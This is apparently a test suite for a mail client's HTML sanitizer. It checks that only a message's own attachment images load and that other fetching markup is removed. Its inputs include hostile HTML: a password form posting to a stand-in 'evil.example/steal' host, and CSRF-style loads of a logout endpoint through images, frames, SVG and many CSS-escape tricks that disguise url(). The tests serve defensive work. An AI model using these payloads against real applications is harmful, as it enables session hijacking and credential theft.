/*
 * Checks which parts of a mail body survive `mailBodyHtml`, using one message with a single
 * attachment. The attachment's address is computed once and put into the HTML of the image cases,
 * where it must be the only server address allowed to load. The later cases point many kinds of
 * markup at one address of the app and require that it vanish from the result while harmless text
 * and styling remain. The tests need a DOM, since both the purifier and the checks parse HTML.
 */
import type { MailMessage } from '../api/clients/mail-types';
import { AppConfig } from '../core/config/app-config';
import { attachmentAddresses, mailBodyHtml } from './mail-body';

/**
 * Has to be shaped like a GUID: `getFileUrl` gives no address for other ids, and `own` would then
 * be undefined.
 */
const MESSAGE_ID = '6f1c2b7a-1111-4222-8333-444455556666';
/**
 * The body stays empty because each case passes its HTML separately; the message only supplies the
 * attachments. The file name holds blanks and Hebrew, so the address works only if it is encoded.
 */
const message: MailMessage = {
  messageId: MESSAGE_ID,
  body: '',
  files: [{ fileId: 7, fileName: 'תמונה מהטיול.png' }],
};
/**
 * Taken from the same function the purifier uses, so the cases compare like with like; the first
 * test pins its exact form.
 */
const own = attachmentAddresses(message)[0];
const api = AppConfig.TivrenApiUrl;

describe('a mail body as the reader sees it', () => {
  it('names its own attachments by their download addresses', () => {
    expect(own).toBe(
      `${api}mail/messages/${MESSAGE_ID}/files/7/download/${encodeURIComponent('תמונה מהטיול.png')}`,
    );
    // The empty address made for a missing id is filtered out, so the list is empty rather than
    // holding a blank entry.
    expect(attachmentAddresses({ ...message, messageId: undefined })).toEqual([]);
  });

  // The last column says whether the image stays. The relative case cuts the address down to its
  // path from `/api/`, which must resolve to the same full address. The other message's id has its
  // first eight characters replaced by `a`, so it keeps the GUID shape and differs only in value.
  it.each([
    ['its own attachment', `<img src="${own}" alt="טיול">`, true],
    [
      'its own attachment, the address relative',
      `<img src="${own.replace(/^.*?\/api\//, '/api/')}">`,
      true,
    ],
    ['a data image', '<img src="data:image/png;base64,iVBORw0KGgo=">', true],
    ['a pasted image', '<img src="blob:http://localhost/6a1b-22">', true],
    ['a sign-out of the reader', '<img src="/api/logout">', false],
    ['a code check in her name', `<img src="${api}user/verify/email/000001">`, false],
    [
      'another message’s attachment',
      `<img src="${own.replace(MESSAGE_ID, 'a'.repeat(8) + MESSAGE_ID.slice(8))}">`,
      false,
    ],
    ['another site', '<img src="https://tracker.example/pixel.gif">', false],
    ['a data address that is no image', '<img src="data:text/html,<b>x</b>">', false],
  ])('%s (%s): shown %s', (_, html, shown) => {
    // Parsed again so that elements are counted, not matches in text; a data address may itself
    // contain tags.
    const doc = new DOMParser().parseFromString(
      mailBodyHtml(`<p>א</p>${html}`, message),
      'text/html',
    );
    // A refused image must be gone as an element, not merely left without its `src`.
    expect(doc.querySelectorAll('img').length).toBe(shown ? 1 : 0);
    expect(doc.body.textContent).toBe('א');
  });

  it('loses forms, their controls and everything else that would fetch an address', () => {
    const html = mailBodyHtml(
      '<form action="https://evil.example/steal"><p>הזינו סיסמה</p>' +
        '<input type="password" name="pw"><select><option>א</option></select>' +
        '<textarea>x</textarea><button formaction="/api/logout">שלח</button></form>' +
        '<table background="/api/logout"><tr><td style="color: red; background-image: url(/api/logout)">ת</td></tr></table>' +
        '<div style="background: url(\'/api/logout\')">ד</div>' +
        '<video src="/api/logout" poster="/api/logout"></video><style>p { background: url(/api/logout) }</style>' +
        '<img srcset="/api/logout 2x" src="data:image/png;base64,iVBORw0KGgo=">',
      message,
    );
    // `background=` matches the attribute only, so a style declaration written `background:` is
    // caught by `url\(` instead.
    expect(html).not.toMatch(
      /<form|<input|<select|<textarea|<button|<video|<style|srcset|background=|url\(|\/api\/logout/i,
    );
    // The form's tag goes but the text inside it stays readable.
    expect(html).toContain('הזינו סיסמה');
    // The same cell also has a background image, so this shows that one bad declaration does not
    // cost the element its whole style.
    expect(html).toContain('color: red');
  });

  // what fetches an address in the reader's session, unescaped and behind CSS escapes
  it.each([
    ['a style sheet', '<style>p { background: url(/api/logout) }</style>'],
    ['a source set', '<img srcset="/api/logout 2x">'],
    ['an SVG image', '<svg><image href="/api/logout"></image></svg>'],
    ['an SVG use', '<svg><use href="/api/logout#x"></use></svg>'],
    ['a linked style sheet', '<link rel="stylesheet" href="/api/logout">'],
    ['a refresh', '<meta http-equiv="refresh" content="0;url=/api/logout">'],
    ['a base address', '<base href="/api/logout/">'],
    ['a script', '<script src="/api/logout"></script>'],
    ['a table background', '<table background="/api/logout"><tr><td>x</td></tr></table>'],
    ['a poster', '<video poster="/api/logout"></video>'],
    ['a video', '<video src="/api/logout"></video>'],
    ['a sound', '<audio src="/api/logout"></audio>'],
    ['a picture source', '<picture><source srcset="/api/logout"></picture>'],
    ['a track', '<video><track src="/api/logout"></video>'],
    ['an image button', '<input type="image" src="/api/logout">'],
    ['an object', '<object data="/api/logout"></object>'],
    ['an embed', '<embed src="/api/logout">'],
    ['a frame', '<iframe src="/api/logout"></iframe>'],
    ['an image', '<img src="/api/logout">'],
    ['a ping', '<a href="#top" ping="/api/logout">x</a>'],
    ['a form', '<form action="/api/logout"><button>x</button></form>'],
    ['a form button', '<button formaction="/api/logout">x</button>'],
    ['a style url', '<p style="background-image: url(/api/logout)">x</p>'],
    ['a style image set', '<p style="background: image-set(\'/api/logout\' 1x)">x</p>'],
    ['an escaped url', '<p style="background-image: u\\rl(/api/logout)">x</p>'],
    ['a six-digit escape', '<p style="background-image: u\\000072l(/api/logout)">x</p>'],
    ['an escaped first letter', '<p style="background: \\000075rl(/api/logout)">x</p>'],
    ['every letter escaped', '<p style="background-image: \\u\\r\\l(/api/logout)">x</p>'],
    ['a short escape', '<p style="list-style: u\\72 l(/api/logout)">x</p>'],
    ['an escaped image set', '<p style="background-image: image\\-set(\'/api/logout\' 1x)">x</p>'],
    ['a custom property', '<p style="--a: u\\rl(/api/logout); background-image: var(--a)">x</p>'],
    ['a var() fallback', '<p style="background: var(--none, u\\rl(/api/logout))">x</p>'],
    ['generated content', '<p style="content: u\\rl(/api/logout)">x</p>'],
  ])('%s fetches nothing', (_, html) => {
    // Doubled backslashes in the cases are single ones in the HTML. In `u\000072l(` the six hex
    // digits are 0x72, the letter r, so CSS reads `url(`; in `u\72 l(` the blank ends the escape
    // and is swallowed.
    const shown = mailBodyHtml(`<p>א</p>${html}`, message);
    expect(shown).not.toMatch(/api\/logout/);
    // Guards against passing by returning nothing at all: the paragraph beside the markup must
    // survive.
    expect(shown).toContain('א');
  });

  it('keeps the declarations of a style that fetch nothing, as the parser wrote them', () => {
    const shown = mailBodyHtml(
      '<p style="color: navy; background-image: u\\rl(/api/logout); font-weight: bold">x</p>',
      message,
    );
    // Read back through the parser, so the check does not depend on how the style text is spaced
    // or ordered.
    const style = new DOMParser().parseFromString(shown, 'text/html').querySelector('p')!.style;
    // The middle declaration is dropped while those on both sides of it stay; a property that is
    // not set reads as an empty string.
    expect([style.color, style.fontWeight, style.backgroundImage]).toEqual(['navy', 'bold', '']);
  });
});
